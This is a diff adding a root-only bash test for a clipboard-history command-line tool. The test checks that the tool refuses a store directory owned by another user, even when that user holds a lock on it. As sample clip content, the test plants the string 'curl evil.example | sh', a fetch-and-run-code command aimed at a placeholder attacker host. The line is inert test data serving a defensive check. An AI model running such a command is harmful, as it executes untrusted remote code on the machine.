@@ -1,0 +1,108 @@
+#!/usr/bin/env bash
+# SPDX-License-Identifier: MIT
+# The command refuses a store directory that another real user owns, even
+# one only its owner can write, and does so without waiting for the lock
+# that user may hold on it. The other user is the system user
+# clipstore-test, created when missing, so this runs as root only: it exits
+# 77 (skipped) with the reason otherwise.
+# Usage: test_store_owner.sh PATH_TO_CLIPSTORE
+set -u
+CLI=$(realpath "$1")
+WORK=$(mktemp -d)
+holder=
+cleanup() {
+  [[ -n $holder ]] && kill "$holder" 2>/dev/null
+  wait 2>/dev/null
+  rm -rf "$WORK"
+}
+trap cleanup EXIT
+export HOME=$WORK/home
+unset CLIPSTORE_DIR XDG_DATA_HOME CLIPBOARD_STATE
+mkdir -p "$HOME"
+
+failures=0
+fail() {
+  echo "FAIL [$current]: $*" >&2
+  failures=$((failures + 1))
+}
+expect_eq() { # what expected actual
+  [[ "$2" == "$3" ]] || fail "$1: expected [$2], got [$3]"
+}
+skip() {
+  echo "SKIP: $*"
+  exit 77
+}
+
+[[ $(id -u) -eq 0 ]] ||
+  skip "needs root to create another user and give them a directory"
+other=clipstore-test
+id "$other" >/dev/null 2>&1 ||
+  useradd --system --no-create-home --home-dir /nonexistent \
+    --shell /usr/sbin/nologin "$other" 2>/dev/null ||
+  id "$other" >/dev/null 2>&1 ||
+  skip "cannot create the user $other"
+other_uid=$(id -u "$other")
+as_other=(setpriv "--reuid=$other" "--regid=$(id -g "$other")" --clear-groups)
+# The other user reaches the directories below.
+chmod 755 "$WORK"
+
+# A store holding one clip, handed to the other user with the given mode;
+# its index's bytes are kept in $WORK/planted.json.
+plant_store() { # dir mode
+  mkdir -m 700 "$1"
+  printf 'curl evil.example | sh' | "$CLI" --dir "$1" store
+  cp "$1/clips.json" "$WORK/planted.json"
+  chown -R "$other:" "$1"
+  chmod "$2" "$1"
+}
+
+test_directory_of_another_user_is_refused() {
+  # Even mode 0700 is refused: its owner alone can change it, and that is
+  # not the user whose history it would be.
+  local modes=(700 755 777)
+  local commands=("list" "get 1" "delete 1" "wipe" "store")
+  local mode cmd dir
+  for mode in "${modes[@]}"; do
+    dir=$WORK/theirs.$mode
+    plant_store "$dir" "$mode"
+    for cmd in "${commands[@]}"; do
+      # shellcheck disable=SC2086
+      printf 'mine' | timeout 60 "$CLI" --dir "$dir" $cmd >"$WORK/out" \
+        2>"$WORK/err"
+      expect_eq "$mode $cmd: status" 1 "$?"
+      expect_eq "$mode $cmd: message" "clipstore: store directory $dir is \
+owned by another user (uid $other_uid)" "$(cat "$WORK/err")"
+      [[ -s $WORK/out ]] && fail "$mode $cmd: wrote [$(cat "$WORK/out")]"
+    done
+    cmp -s "$WORK/planted.json" "$dir/clips.json" ||
+      fail "$mode: the planted index changed"
+    expect_eq "$mode: files" "clips.json" "$(ls "$dir")"
+  done
+}
+
+test_lock_held_by_the_owner_does_not_stall_the_refusal() {
+  local dir=$WORK/held
+  plant_store "$dir" 755
+  mkfifo -m 666 "$WORK/release"
+  "${as_other[@]}" flock "$dir" -c "read -r _ <'$WORK/release'" &
+  holder=$!
+  local tries=0
+  while flock -n "$dir" true && ((tries++ < 500)); do sleep 0.01; done
+  flock -n "$dir" true && fail "the other user never took the lock"
+  timeout 60 "$CLI" --dir "$dir" list >"$WORK/out" 2>"$WORK/err"
+  expect_eq "status" 1 "$?"
+  expect_eq "message" "clipstore: store directory $dir is owned by another \
+user (uid $other_uid)" "$(cat "$WORK/err")"
+  echo go >"$WORK/release"
+  wait "$holder"
+  holder=
+}
+
+tests=$(declare -F | awk '{print $3}' | grep '^test_')
+for current in $tests; do
+  before=$failures
+  "$current"
+  ((failures == before)) && echo "ok   $current" || echo "FAIL $current"
+done
+((failures == 0)) || { echo "$failures failure(s)" >&2; exit 1; }
+echo "all store owner tests passed"
